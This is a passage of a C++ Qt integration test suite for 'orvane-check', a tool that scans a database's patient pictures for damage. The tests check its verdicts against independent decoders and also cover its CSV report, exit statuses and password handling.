// orvane-check as a user runs it: the real program against the real server, its report parsed
// back, its exit status, its memory, its parts, its password kept out of every output.
#include <csignal>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/resource.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <unistd.h>

#include <QBuffer>
#include <QCryptographicHash>
#include <QDateTime>
#include <QDir>
#include <QFile>
#include <QImageWriter>
#include <QMap>
#include <QProcess>
#include <QRegularExpression>
#include <QSqlDatabase>
#include <QSqlError>
#include <QSqlQuery>
#include <QSqlRecord>
#include <QSet>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>

#include "db/DatabaseError.h"
#include "db/TADOConnection.h"
#include "db/TADODataSet.h"
#include "tests/support/Files.h"
#include "tests/support/Reliability.h"
#include "tests/support/SamplePictures.h"
#include "tests/support/Schema.h"
#include "tests/support/TestSupport.h"

using namespace testing;

namespace {

// The checker's own user: a password with every character the connection string must guard.
const QString kUser = QStringLiteral("checker");
const QString kPassword = QStringLiteral("Pw;{ทดสอบ}=x9'q");

const QStringList kPatientTables = schema::patientTables() << schema::personImageTable();

QString sqlText(const QString &s)
{
    QString q = s;
    q.replace(QLatin1String("\\"), QLatin1String("\\\\"));
    q.replace(QLatin1String("'"), QLatin1String("''"));
    return QLatin1Char('\'') + q + QLatin1Char('\'');
}

QString hex(const QByteArray &bytes)
{
    return bytes.isNull() ? QStringLiteral("NULL") : QStringLiteral("0x") + QString::fromLatin1(bytes.toHex()) + QStringLiteral("");
}

// A database of the test's own, readable by the checker's user.
void makeCheckDatabase(const QString &name, const QStringList &statements)
{
    makeDatabase(name, statements);
    TestDb::get().exec(QStringLiteral("GRANT SELECT ON %1.* TO '%2'@'127.0.0.1'").arg(name, kUser));
}

QString patientRow(const QString &hn, const QString &name, const QByteArray &picture, int width = 0, int height = 0)
{
    return QStringLiteral("INSERT INTO patient_image VALUES (%1, %2, %3, %4, %5, '2024-01-02')")
        .arg(sqlText(hn), sqlText(name), picture.isNull() ? QStringLiteral("NULL") : (picture.isEmpty() ? QStringLiteral("''") : hex(picture)),
             width ? QString::number(width) : QStringLiteral("NULL"), height ? QString::number(height) : QStringLiteral("NULL"));
}

// RFC 4180, read without the program's own code.
QList<QStringList> parseCsv(const QByteArray &bytes)
{
    QString text = QString::fromUtf8(bytes);
    if (text.startsWith(QChar(0xFEFF)))
        text.remove(0, 1);
    QList<QStringList> records;
    QStringList record;
    QString field;
    bool quoted = false, inField = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text[i];
        if (quoted) {
            if (c == u'"') {
                if (i + 1 < text.size() && text[i + 1] == u'"') {
                    field += u'"';
                    ++i;
                } else {
                    quoted = false;
                }
            } else {
                field += c;
            }
        } else if (c == u'"' && !inField) {
            quoted = inField = true;
        } else if (c == u',') {
            record << field;
            field.clear();
            inField = false;
        } else if (c == u'\r' && i + 1 < text.size() && text[i + 1] == u'\n') {
            record << field;
            records << record;
            record.clear();
            field.clear();
            inField = false;
            ++i;
        } else {
            if (c == u'\n' || c == u'\r')
                qFatal("a bare line break outside quotes at character %lld", qlonglong(i));
            field += c;
            inField = true;
        }
    }
    if (!field.isEmpty() || !record.isEmpty())
        qFatal("the report does not end with CRLF");
    return records;
}

struct Run
{
    int status = -1;
    QByteArray out, err;
    QList<QStringList> records; // the report without its header
    QStringList header;
    qint64 peakKb = 0; // the largest resident size of the program, from the kernel's accounting

    QList<QStringList> rowsOf(const QString &list) const
    {
        QList<QStringList> rows;
        for (const QStringList &r : records)
            if (r.value(0) == list)
                rows << r;
        return rows;
    }
    bool partial() const { return !records.isEmpty() && records.last().value(0) == QLatin1String("partial"); }
};

QString checkerPath()
{
    return QStringLiteral(ORVANE_CHECK_EXE);
}

QStringList connectTo(const QString &database, int port = 0)
{
    return {QStringLiteral("--server"), QStringLiteral("127.0.0.1"), QStringLiteral("--port"),
            QString::number(port ? port : TestDb::get().port), QStringLiteral("--database"), database,
            QStringLiteral("--user"), kUser};
}

QProcessEnvironment environment(const std::optional<QString> &password)
{
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.remove(QStringLiteral("ORVANE_PASSWORD"));
    if (password)
        env.insert(QStringLiteral("ORVANE_PASSWORD"), *password);
    return env;
}

// Every output of every run is searched for the password.
void verifyNoPassword(const QByteArray &output, const char *where)
{
    for (const QString &secret : {kPassword, QStringLiteral("ทดสอบ}=x9")})
        QVERIFY2(!output.contains(secret.toUtf8()), qPrintable(QStringLiteral("the password is in %1").arg(QLatin1String(where))));
}

void finishRun(QProcess &p, Run &run, const QString &reportFile)
{
    QVERIFY2(p.waitForFinished(600000), "orvane-check did not end");
    run.out = p.readAllStandardOutput();
    run.err = p.readAllStandardError();
    QVERIFY2(p.exitStatus() == QProcess::NormalExit, qPrintable(QStringLiteral("orvane-check crashed: ") + QString::fromLocal8Bit(run.err)));
    run.status = p.exitCode();
    QByteArray report = run.out;
    // Not a device such as /dev/full, which reads as endless zeros.
    if (!reportFile.isEmpty() && QFileInfo(reportFile).isFile()) {
        QFile f(reportFile);
        if (f.open(QIODevice::ReadOnly))
            report = f.readAll();
        verifyNoPassword(report, "the report file");
    }
    verifyNoPassword(run.out, "standard output");
    verifyNoPassword(run.err, "standard error");
    // Not a terminal: no progress line.
    QVERIFY2(!run.err.contains('\r') && !run.err.contains('\x1b'), run.err.constData());
    rusage usage {};
    getrusage(RUSAGE_CHILDREN, &usage);
    run.peakKb = usage.ru_maxrss;
    if (!report.startsWith("list,") && !report.startsWith("\xEF\xBB\xBFlist,"))
        return;
    const QList<QStringList> records = parseCsv(report);
    if (records.isEmpty())
        return;
    run.header = records.first();
    run.records = records.mid(1);
}

Run check(const QStringList &arguments, const std::optional<QString> &password = kPassword, const QString &reportFile = {},
          const QStringList &extraEnvironment = {})
{
    Run run;
    QProcess p;
    QProcessEnvironment env = environment(password);
    for (const QString &e : extraEnvironment)
        env.insert(e.section(QLatin1Char('='), 0, 0), e.section(QLatin1Char('='), 1));
    p.setProcessEnvironment(env);
    p.setProgram(checkerPath());
    p.setArguments(reportFile.isEmpty() ? arguments : arguments + QStringList{QStringLiteral("--report"), reportFile});
    p.start();
    [&] { QVERIFY2(p.waitForStarted(), "orvane-check did not start"); }();
    finishRun(p, run, reportFile);
    return run;
}

QByteArray picture(const char *format, bool progressive = false, quint32 seed = 7)
{
    const QImage image = samples::scene(480, 360, seed);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    QImageWriter writer(&buffer, format);
    writer.setQuality(85);
    if (progressive)
        writer.setProgressiveScanWrite(true);
    if (!writer.write(image))
        qFatal("cannot write %s", format);
    return bytes;
}

// What an independent decoder makes of the bytes: djpeg for JPEG (any warning is damage, as
// for the check), pngcheck for PNG.
bool independentlyFine(const QByteArray &bytes, bool png)
{
    QTemporaryDir dir;
    const QString file = dir.filePath(png ? QStringLiteral("p.png") : QStringLiteral("p.jpg"));
    QFile f(file);
    if (!f.open(QIODevice::WriteOnly) || f.write(bytes) != bytes.size())
        qFatal("cannot write %s", qPrintable(file));
    f.close();
    QProcess p;
    if (png)
        p.start(QStringLiteral("pngcheck"), {QStringLiteral("-q"), file});
    else
        p.start(QStringLiteral("djpeg"), {QStringLiteral("-outfile"), QStringLiteral("/dev/null"), file});
    if (!p.waitForFinished(60000))
        qFatal("the independent decoder did not end");
    if (p.error() == QProcess::FailedToStart)
        qFatal("%s is not installed (scripts/install-deps.sh installs it)", png ? "pngcheck" : "djpeg");
    return p.exitStatus() == QProcess::NormalExit && p.exitCode() == 0 && p.readAllStandardError().trimmed().isEmpty();
}

// A large table made on the server from one picture, so that it costs the test little.
void makeLargeDatabase(const QString &name, int rows, const QByteArray &jpeg)
{
    makeCheckDatabase(name, kPatientTables + QStringList{
        QStringLiteral("CREATE TABLE template (image LONGBLOB)"),
        QStringLiteral("INSERT INTO template VALUES (%1)").arg(hex(jpeg)),
        QStringLiteral("INSERT INTO patient_image SELECT LPAD(seq, 9, '0'), CONCAT('p', seq, '.jpg'), "
                       "(SELECT image FROM template), 640, 480, '2024-01-01' FROM seq_1_to_%1").arg(rows),
        QStringLiteral("INSERT INTO person_image (person_id, cid, image, image_name) VALUES (1, '1', (SELECT image FROM template), 'q.jpg')")});
}

// How much of a report a running check has written: it writes beside the report, into a
// temporary file of the same folder, until the report is whole.
qint64 writtenSoFar(const QTemporaryDir &dir)
{
    qint64 largest = 0;
    for (const QFileInfo &f : QDir(dir.path()).entryInfoList(QDir::Files | QDir::Hidden))
        largest = qMax(largest, f.size());
    return largest;
}

// A JPEG of the table `template` made a picture of its own for each row of seq_1_to_N: the row's
// number in a comment segment after the start marker, so that nothing follows the end marker.
const QString kNumberedPicture = QStringLiteral(
    "CONCAT(LEFT((SELECT image FROM template), 2), X'FFFE000B', LPAD(seq, 9, '0'), SUBSTRING((SELECT image FROM template), 3))");

QByteArray largeJpeg()
{
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    samples::scene(640, 480, 3).save(&buffer, "JPEG", 100);
    // About 200 KB whatever the encoder makes of the scene: the rest in comment segments.
    return samples::paddedJpeg(bytes, 200 * 1024, 5);
}


// What a history file holds, read with SQLite itself rather than with the program's code.
QList<QVariantList> historyQuery(const QString &file, const QString &sql)
{
    QList<QVariantList> rows;
    {
        QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("peek"));
        db.setDatabaseName(file);
        db.setConnectOptions(QStringLiteral("QSQLITE_OPEN_READONLY"));
        if (!db.open())
            qFatal("cannot open %s", qPrintable(file));
        QSqlQuery q(db);
        if (!q.exec(sql))
            qFatal("%s: %s", qPrintable(sql), qPrintable(q.lastError().text()));
        while (q.next()) {
            QVariantList row;
            for (int c = 0; c < q.record().count(); ++c)
                row << q.value(c);
            rows << row;
        }
    }
    QSqlDatabase::removeDatabase(QStringLiteral("peek"));
    return rows;
}

QStringList withHistory(const QString &database, const QString &file, const QStringList &more = {})
{
    return connectTo(database) + QStringList{QStringLiteral("--history"), file} + more;
}

// The rows of a list by key and name, each with its marks in the history column (twins share one entry).
QMap<QString, QStringList> marksOf(const Run &run, const QString &list)
{
    QMap<QString, QStringList> marks;
    for (const QStringList &r : run.rowsOf(list))
        marks[r[1] + QLatin1Char('/') + r[2]] << r.last();
    for (QStringList &m : marks)
        m.sort();
    return marks;
}

QByteArray readFile(const QString &path)
{
    QFile f(path);
    if (!f.open(QIODevice::ReadOnly))
        return QByteArray();
    return f.readAll();
}

void writeFile(const QString &path, const QByteArray &bytes, QFile::Permissions permissions)
{
    QFile f(path);
    if (!f.open(QIODevice::WriteOnly) || f.write(bytes) != bytes.size())
        qFatal("cannot write %s", qPrintable(path));
    f.close();
    f.setPermissions(permissions);
}

// A report as an earlier run left it.
const QByteArray kOldReport = "\xEF\xBB\xBFlist,key,image_name,verdict\r\npatient,000000001,a.jpg,fine\r\n";

// Whether a signal sent to the process waits to be delivered (the kernel's pending set).
bool signalPending(qint64 pid, int signal)
{
    QFile status(QStringLiteral("/proc/%1/status").arg(pid));
    if (!status.open(QIODevice::ReadOnly))
        return false;
    for (const QByteArray &line : status.readAll().split('\n'))
        if (line.startsWith("ShdPnd:") || line.startsWith("SigPnd:"))
            if (line.mid(7).trimmed().toULongLong(nullptr, 16) & (1ULL << (signal - 1)))
                return true;
    return false;
}

// A port on 127.0.0.1 where nothing listens (taken from the kernel and given back).
int closedPort()
{
    const int fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_in address {};
    address.sin_family = AF_INET;
    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    socklen_t length = sizeof address;
    if (fd < 0 || ::bind(fd, reinterpret_cast<sockaddr *>(&address), sizeof address) != 0
        || ::getsockname(fd, reinterpret_cast<sockaddr *>(&address), &length) != 0)
        qFatal("no port to spare");
    ::close(fd);
    return ntohs(address.sin_port);
}

// Small pictures in number, cheap to make on the server: a report of some 100 KB.
void makeManyRowsDatabase(const QString &name, int rows)
{
    const QByteArray png = samples::solid(Qt::red, 8, 8, "PNG");
    makeCheckDatabase(name, kPatientTables + QStringList{
        QStringLiteral("CREATE TABLE template (image LONGBLOB)"),
        QStringLiteral("INSERT INTO template VALUES (%1)").arg(hex(png)),
        QStringLiteral("INSERT INTO patient_image SELECT LPAD(seq, 9, '0'), CONCAT('picture number ', seq, '.png'), "
                       "(SELECT image FROM template), 8, 8, '2024-01-01' FROM seq_1_to_%1").arg(rows)});
}

// The samples of a metrics file: "name{labels}" → value.
QMap<QString, double> metricSamples(const QByteArray &text)
{
    QMap<QString, double> samples;
    for (const QByteArray &line : text.split('\n')) {
        if (line.isEmpty() || line.startsWith('#'))
            continue;
        const qsizetype space = line.lastIndexOf(' ');
        samples.insert(QString::fromUtf8(line.left(space)), line.mid(space + 1).toDouble());
    }
    return samples;
}

// What promtool makes of a metrics file: empty when it accepts it without a remark.
QString promtoolRemarks(const QByteArray &text)
{
    if (QStandardPaths::findExecutable(QStringLiteral("promtool")).isEmpty())
        qFatal("promtool is not installed (scripts/install-deps.sh installs prometheus)");
    QProcess p;
    p.start(QStringLiteral("promtool"), {QStringLiteral("check"), QStringLiteral("metrics")});
    p.waitForStarted();
    p.write(text);
    p.closeWriteChannel();
    if (!p.waitForFinished(60000))
        qFatal("promtool did not end");
    const QString said = QString::fromUtf8(p.readAllStandardOutput() + p.readAllStandardError()).trimmed();
    return p.exitCode() == 0 && said.isEmpty() ? QString() : QStringLiteral("status %1: %2").arg(p.exitCode()).arg(said);
}

} // namespace

class TestChecker : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase()
    {
        const TestDb &db = TestDb::get();
        db.exec(QStringLiteral("CREATE USER IF NOT EXISTS '%1'@'127.0.0.1' IDENTIFIED BY %2").arg(kUser, sqlText(kPassword)));
        QVERIFY(QFile::exists(checkerPath()));
    }

    // The verdicts of pictures intact and damaged in the ways stored files get damaged, against
    // djpeg and pngcheck; and those that need no decoder.
    void verdictsAgreeWithIndependentDecoders()
    {
        struct Case
        {
            QString name;
            QByteArray bytes;
            bool png;
        };
        QList<Case> cases;
        const QList<QPair<QString, QByteArray>> sources = {{QStringLiteral("baseline"), picture("jpeg")},
                                                          {QStringLiteral("progressive"), picture("jpeg", true)},
                                                          {QStringLiteral("png"), picture("png")}};
        for (const auto &[kind, good] : sources) {
            const bool png = kind == QLatin1String("png");
            const qsizetype mid = good.size() / 2;
            QByteArray overwritten = good;
            const QByteArray noise = samples::randomBytes(64, 11);
            overwritten.replace(mid, noise.size(), noise);
            QByteArray zeroed = good;
            zeroed.replace(mid, 1024, QByteArray(1024, '\0'));
            QByteArray holed = good;
            holed.remove(mid, 4096);
            cases << Case{kind + QStringLiteral(" intact"), good, png}
                  << Case{kind + QStringLiteral(" cut short"), good.left(good.size() * 6 / 10), png}
                  << Case{kind + QStringLiteral(" last bytes lost"), good.left(good.size() - 2), png}
                  << Case{kind + QStringLiteral(" bytes overwritten"), overwritten, png}
                  << Case{kind + QStringLiteral(" 1 KB zeroed"), zeroed, png}
                  << Case{kind + QStringLiteral(" 4 KB missing"), holed, png};
        }
        // A whole picture with a ZIP stored after it: pngcheck calls it an error.
        const QByteArray zip = QByteArray("PK\x03\x04", 4) + samples::randomBytes(3000, 12);
        cases << Case{QStringLiteral("png followed by a zip"), picture("png") + zip, true};
        QStringList statements = kPatientTables;
        for (int i = 0; i < cases.size(); ++i)
            statements << patientRow(QStringLiteral("%1").arg(i, 9, 10, QLatin1Char('0')), cases[i].name, cases[i].bytes);
        statements << patientRow(QStringLiteral("n"), QStringLiteral("null"), QByteArray())
                   << patientRow(QStringLiteral("e"), QStringLiteral("empty"), QByteArray(""))
                   << patientRow(QStringLiteral("t"), QStringLiteral("text"), QByteArray("just some text, not a picture"));
        makeCheckDatabase(QStringLiteral("checker_corpus"), statements);

        const Run run = check(connectTo(QStringLiteral("checker_corpus")));
        QCOMPARE(run.status, 1);
        QCOMPARE(run.header, (QStringList{"list", "key", "image_name", "verdict", "reason", "format", "width", "height",
                                          "stored width", "stored height", "bytes"}));
        const QList<QStringList> rows = run.rowsOf(QStringLiteral("patient"));
        QCOMPARE(rows.size(), cases.size() + 3);
        QMap<QString, QStringList> byName;
        for (const QStringList &r : rows)
            byName.insert(r[2], r);
        int damaged = 0;
        for (const Case &c : cases) {
            const bool fine = independentlyFine(c.bytes, c.png);
            damaged += fine ? 0 : 1;
            const QStringList r = byName.value(c.name);
            QVERIFY2(!r.isEmpty(), qPrintable(c.name));
            QVERIFY2(r[3] == (fine ? QStringLiteral("fine") : QStringLiteral("damaged")),
                     qPrintable(QStringLiteral("%1: the independent decoder says %2, the check %3 (%4)")
                                    .arg(c.name, fine ? QStringLiteral("fine") : QStringLiteral("damaged"), r[3], r[4])));
            QCOMPARE(r[10], QString::number(c.bytes.size()));
            if (fine)
                QCOMPARE(r[6] + QLatin1Char('x') + r[7], QStringLiteral("480x360"));
            else
                QVERIFY2(!r[4].isEmpty(), qPrintable(c.name + QStringLiteral(": no reason given")));
        }
        QVERIFY2(damaged >= cases.size() / 2, "the corpus is meant to be mostly damaged");
        QCOMPARE(byName.value(QStringLiteral("null")).value(3), QStringLiteral("NULL"));
        QCOMPARE(byName.value(QStringLiteral("empty")).value(3), QStringLiteral("empty"));
        QCOMPARE(byName.value(QStringLiteral("text")).value(3), QStringLiteral("not a picture"));
        // The summary line counts what the report says.
        qsizetype fineRows = 0, damagedRows = 0;
        for (const QStringList &r : rows) {
            fineRows += r[3] == QLatin1String("fine");
            damagedRows += r[3] == QLatin1String("damaged");
        }
        QVERIFY2(run.err.contains("patient: " + QByteArray::number(rows.size()) + " rows: " + QByteArray::number(fineRows)
                                  + " fine, 1 NULL, 1 empty, 1 not a picture, " + QByteArray::number(damagedRows)
                                  + " damaged (1 of them with bytes after the picture's end), "),
                 run.err.constData());
        QCOMPARE(byName.value(QStringLiteral("png followed by a zip")).value(4),
                 QStringLiteral("Damaged PNG picture of %1 bytes: 3004 bytes after the picture's end")
                     .arg(picture("png").size() + zip.size()));
    }

    // SVGs a nightly check meets, without a display: one with text (which a drawing would need
    // a GUI application for), one naming a FIFO beside a stray quote: each gets its verdict,
    // and the run ends.
    void svgsReachAVerdict()
    {
        QTemporaryDir dir;
        const QString fifo = dir.filePath(QStringLiteral("waits.fifo"));
        QVERIFY(::mkfifo(QFile::encodeName(fifo).constData(), 0600) == 0);
        auto svg = [](const QString &body) {
            return (QStringLiteral("<?xml version=\"1.0\"?>\n<svg xmlns=\"http://www.w3.org/2000/svg\" "
                                   "xmlns:xlink=\"http://www.w3.org/1999/xlink\" width=\"120\" height=\"80\">")
                    + body + QStringLiteral("</svg>\n"))
                .toUtf8();
        };
        makeCheckDatabase(QStringLiteral("check_svg"),
                          kPatientTables
                              + QStringList{patientRow("1", "text.svg", svg(QStringLiteral("<text x=\"4\" y=\"40\">Left arm</text>"))),
                                            patientRow("2", "fifo.svg",
                                                       svg(QStringLiteral("<desc>the patient's arm</desc><image width=\"9\" height=\"9\" "
                                                                          "xlink:href=\"%1\"/>")
                                                               .arg(fifo))),
                                            patientRow("3", "a.jpg", picture("jpeg"))});
        const Run run = check(connectTo(QStringLiteral("check_svg")), kPassword, {},
                              {QStringLiteral("DISPLAY="), QStringLiteral("WAYLAND_DISPLAY="), QStringLiteral("QT_QPA_PLATFORM=")});
        QVERIFY2(run.status == 1, run.err.constData());
        QMap<QString, QStringList> byName;
        for (const QStringList &r : run.rowsOf(QStringLiteral("patient")))
            byName.insert(r[2], r);
        for (const char *name : {"text.svg", "fifo.svg"}) {
            const QStringList r = byName.value(QString::fromLatin1(name));
            QCOMPARE(r.value(3), QStringLiteral("format not checked"));
            QCOMPARE(r.value(5), QStringLiteral("SVG"));
            QVERIFY2(r.value(4).startsWith(QStringLiteral("SVG picture of ")), qPrintable(r.value(4)));
        }
        QCOMPARE(byName.value(QStringLiteral("a.jpg")).value(3), QStringLiteral("fine"));
        QVERIFY2(run.err.contains("patient: 3 rows: 1 fine, 0 NULL, 0 empty, 0 not a picture, 0 damaged, 0 too large to check, "
                                  "0 too slow to check, 2 format not checked, 0 stored size differs"),
                 run.err.constData());
    }

    // Keys and names with every character CSV must guard come back as the server has them.
    void reportParsesBack()
    {
        const QByteArray jpeg = picture("jpeg");
        const QString name = QStringLiteral("ภาพ, \"หน้า\"\r\nสอง.jpg");
        makeCheckDatabase(QStringLiteral("check_csv"),
                          kPatientTables + QStringList{patientRow(QStringLiteral("ก,\"1\""), name, jpeg, 480, 360),
                                                       patientRow(QStringLiteral("2"), QStringLiteral("wrong size.jpg"), jpeg, 640, 480),
                                                       QStringLiteral("INSERT INTO person_image (person_id, cid, image) VALUES (7, 'x', %1)").arg(hex(jpeg))});
        QTemporaryDir dir;
        const QString file = dir.filePath(QStringLiteral("report.csv"));
        const Run run = check(connectTo(QStringLiteral("check_csv")), kPassword, file);
        QCOMPARE(run.status, 1);
        QVERIFY(run.out.isEmpty());
        QFile f(file);
        QVERIFY(f.open(QIODevice::ReadOnly));
        QVERIFY2(f.read(3) == "\xEF\xBB\xBF", "a report file starts with a byte order mark");
        const QList<QStringList> rows = run.rowsOf(QStringLiteral("patient"));
        QCOMPARE(rows.size(), 2);
        QCOMPARE(rows[0], (QStringList{"patient", "2", "wrong size.jpg", "stored size differs",
                                       "The stored width × height, 640 × 480, differ from the picture's own 480 × 360",
                                       "JPEG", "480", "360", "640", "480", QString::number(jpeg.size())}));
        QCOMPARE(rows[1], (QStringList{"patient", "ก,\"1\"", name, "fine", "", "JPEG", "480", "360", "480", "360",
                                       QString::number(jpeg.size())}));
        QCOMPARE(run.rowsOf(QStringLiteral("person")),
                 (QList<QStringList>{{"person", "7", "", "fine", "", "JPEG", "480", "360", "", "", QString::number(jpeg.size())}}));
        QVERIFY(!run.partial());
    }

    void exitStatus_data()
    {
        QTest::addColumn<QString>("database");
        QTest::addColumn<QStringList>("extra");
        QTest::addColumn<QString>("password");
        QTest::addColumn<int>("status");
        QTest::addColumn<QString>("message");
        QTest::newRow("all fine") << "check_fine" << QStringList() << kPassword << 0 << "patient: 2 rows: 2 fine";
        QTest::newRow("problems") << "check_problems" << QStringList() << kPassword << 1 << "1 damaged";
        QTest::newRow("wrong password") << "check_fine" << QStringList() << (kPassword + "x") << 2 << "Access denied";
        QTest::newRow("unknown database") << "check_nowhere" << QStringList() << kPassword << 2 << "'check_nowhere'";
        QTest::newRow("no person table") << "check_noperson" << QStringList() << kPassword << 2 << "the person list cannot be read";
        QTest::newRow("port out of range") << "check_fine" << QStringList{"--port", "70000"} << kPassword << 2 << "not a TCP port";
        QTest::newRow("password as an argument") << "check_fine" << QStringList{"--password", kPassword} << kPassword << 2
                                                 << "--password is refused";
        QTest::newRow("bad part") << "check_fine" << QStringList{"--part", "3/2"} << kPassword << 2 << "--part takes K/N";
        QTest::newRow("unknown option") << "check_fine" << QStringList{"--colour"} << kPassword << 2 << "unknown argument";
        QTest::newRow("full without a history") << "check_fine" << QStringList{"--full"} << kPassword << 2 << "--full needs --history";
        QTest::newRow("threshold without --nagios") << "check_fine" << QStringList{"--warning", "3"} << kPassword << 2
                                                    << "give --nagios too";
    }
    void exitStatus()
    {
        QFETCH(QString, database);
        QFETCH(QStringList, extra);
        QFETCH(QString, password);
        QFETCH(int, status);
        QFETCH(QString, message);
        const QByteArray jpeg = picture("jpeg");
        const QString tag = QString::fromLatin1(QTest::currentDataTag());
        if (tag == QLatin1String("all fine") || tag == QLatin1String("wrong password") || tag.startsWith(QLatin1String("p"))
            || tag == QLatin1String("bad part") || tag == QLatin1String("unknown option") || tag.startsWith(QLatin1String("threshold")))
            makeCheckDatabase(QStringLiteral("check_fine"),
                              kPatientTables + QStringList{patientRow("1", "a.jpg", jpeg, 480, 360), patientRow("2", "b.jpg", jpeg)});
        if (tag == QLatin1String("problems"))
            makeCheckDatabase(QStringLiteral("check_problems"),
                              kPatientTables + QStringList{patientRow("1", "a.jpg", jpeg), patientRow("2", "b.jpg", jpeg.left(jpeg.size() / 2))});
        if (tag == QLatin1String("no person table"))
            makeCheckDatabase(QStringLiteral("check_noperson"), kPatientTables.mid(0, 2) + QStringList{patientRow("1", "a.jpg", jpeg)});
        // In Bangkok's time: each line of the log says when, with the offset from UTC.
        const Run run = check(connectTo(database) + extra, password, {}, {QStringLiteral("TZ=Asia/Bangkok")});
        QVERIFY2(run.err.contains(message.toUtf8()), run.err.constData());
        QVERIFY2(run.status == status, run.err.constData());
        static const QRegularExpression dated(QStringLiteral("^\\d{4}-\\d\\d-\\d\\dT\\d\\d:\\d\\d:\\d\\d\\+07:00 orvane-check: "));
        for (const QByteArray &line : run.err.split('\n'))
            QVERIFY2(line.isEmpty() || dated.match(QString::fromUtf8(line)).hasMatch(), line.constData());
        if (tag == QLatin1String("no person table")) {
            // What was checked is reported, and the report says it is not all.
            QCOMPARE(run.rowsOf(QStringLiteral("patient")).size(), 1);
            QVERIFY(run.partial());
        }
    }

    // A user allowed one connection: the keys and the rows share it, the check the same.
    void oneConnectionIsEnough()
    {
        const QByteArray jpeg = picture("jpeg");
        makeCheckDatabase(QStringLiteral("check_single"),
                          kPatientTables + QStringList{patientRow("1", "a.jpg", jpeg, 480, 360), patientRow("2", "b.jpg", jpeg, 480, 360)});
        const TestDb &db = TestDb::get();
        db.exec(QStringLiteral("CREATE OR REPLACE USER 'checker1'@'127.0.0.1' IDENTIFIED BY %1 WITH MAX_USER_CONNECTIONS 1")
                    .arg(sqlText(kPassword)));
        db.exec(QStringLiteral("GRANT SELECT ON check_single.* TO 'checker1'@'127.0.0.1'"));
        QStringList arguments = connectTo(QStringLiteral("check_single"));
        arguments[arguments.indexOf(kUser)] = QStringLiteral("checker1");
        const Run run = check(arguments);
        QVERIFY2(run.status == 0, run.err.constData());
        QVERIFY2(run.err.contains("the keys are read on the same connection as the rows"), run.err.constData());
        QCOMPARE(run.rowsOf(QStringLiteral("patient")).size(), 2);
    }

    // A server whose SQL mode takes double-quoted texts for names, as ANSI_QUOTES and the modes
    // that imply it do: the checker's sessions read the lists all the same.
    void serverInAnotherSqlMode_data() { addQuotingModeRows(); }
    void serverInAnotherSqlMode()
    {
        QFETCH(QString, mode);
        static std::unique_ptr<PrivateServer> server;
        if (!server) {
            server = std::make_unique<PrivateServer>();
            server->start();
            const QByteArray jpeg = picture("jpeg");
            server->exec(kPatientTables + QStringList{
                             QStringLiteral("INSERT INTO patient VALUES ('1', 'Mr.', 'A', 'B')"),
                             patientRow("1", "a.jpg", jpeg, 480, 360), patientRow("2", "b.jpg", jpeg, 480, 360),
                             QStringLiteral("CREATE USER '%1'@'127.0.0.1' IDENTIFIED BY %2").arg(kUser, sqlText(kPassword)),
                             QStringLiteral("GRANT SELECT ON marvo.* TO '%1'@'127.0.0.1'").arg(kUser)},
                         QStringLiteral("marvo"));
        }
        Run run;
        {
            GlobalSqlMode inMode(*server, mode);
            run = check(connectTo(QStringLiteral("marvo"), server->port()));
        }
        QVERIFY2(run.status == 0, run.err.constData());
        QCOMPARE(run.rowsOf(QStringLiteral("patient")).size(), 2);
        if (QTest::currentDataTag() == QLatin1String("with others"))
            server.reset();
    }

    // A password file, and a data source that holds the password itself.
    void passwordFromFileAndDataSource()
    {
        makeCheckDatabase(QStringLiteral("check_fine2"), kPatientTables + QStringList{patientRow("1", "a.jpg", picture("png"))});
        QTemporaryDir dir;
        const QString file = dir.filePath(QStringLiteral("pw"));
        QFile f(file);
        QVERIFY(f.open(QIODevice::WriteOnly));
        f.write(kPassword.toUtf8() + "\n");
        f.close();
        QFile::setPermissions(file, QFile::ReadOwner | QFile::WriteOwner);
        Run run = check(connectTo(QStringLiteral("check_fine2")) + QStringList{QStringLiteral("--password-file"), file}, std::nullopt);
        QVERIFY2(run.status == 0, run.err.constData());
        QVERIFY2(!run.err.contains("warning"), run.err.constData());
        QFile::setPermissions(file, QFile::ReadOwner | QFile::WriteOwner | QFile::ReadOther);
        run = check(connectTo(QStringLiteral("check_fine2")) + QStringList{QStringLiteral("--password-file"), file}, std::nullopt);
        QCOMPARE(run.status, 0);
        QVERIFY2(run.err.contains("can be read by other users"), run.err.constData());

        // No terminal and no password: said so at once, never a hang.
        QProcess p;
        p.setProcessEnvironment(environment(std::nullopt));
        p.setProgram(QStringLiteral("setsid"));
        p.setArguments(QStringList{QStringLiteral("-w"), checkerPath()} + connectTo(QStringLiteral("check_fine2")));
        p.start();
        QVERIFY(p.waitForFinished(60000));
        QCOMPARE(p.exitCode(), 2);
        QVERIFY(p.readAllStandardError().contains("no password"));

        // The fixture's data source marvo, as the window's start-up module uses it.
        run = check({QStringLiteral("--dsn"), QStringLiteral("marvo")}, std::nullopt);
        QVERIFY2(run.status == 0 || run.status == 1, run.err.constData());
        QVERIFY2(run.err.contains("connected to the data source \"marvo\""), run.err.constData());
        QVERIFY(!run.rowsOf(QStringLiteral("patient")).isEmpty());
    }

    // The parts of a list hold every row exactly once, NULL and repeated keys included, and
    // the person list too.
    void partsCoverEveryRowOnce()
    {
        const QByteArray png = samples::solid(Qt::red, 8, 8, "PNG");
        QStringList statements = {
            schema::patientTable(),
            // No key at all: NULL hn and repeated rows too.
            QStringLiteral("CREATE TABLE patient_image (hn VARCHAR(9), image_name VARCHAR(150), image LONGBLOB, width INT, "
                           "height INT, capture_date DATE)"),
            QStringLiteral("CREATE TABLE person_image (person_id INT NOT NULL PRIMARY KEY, image LONGBLOB)"),
            QStringLiteral("CREATE TABLE picture (image LONGBLOB)"),
            QStringLiteral("INSERT INTO picture VALUES (%1)").arg(hex(png)),
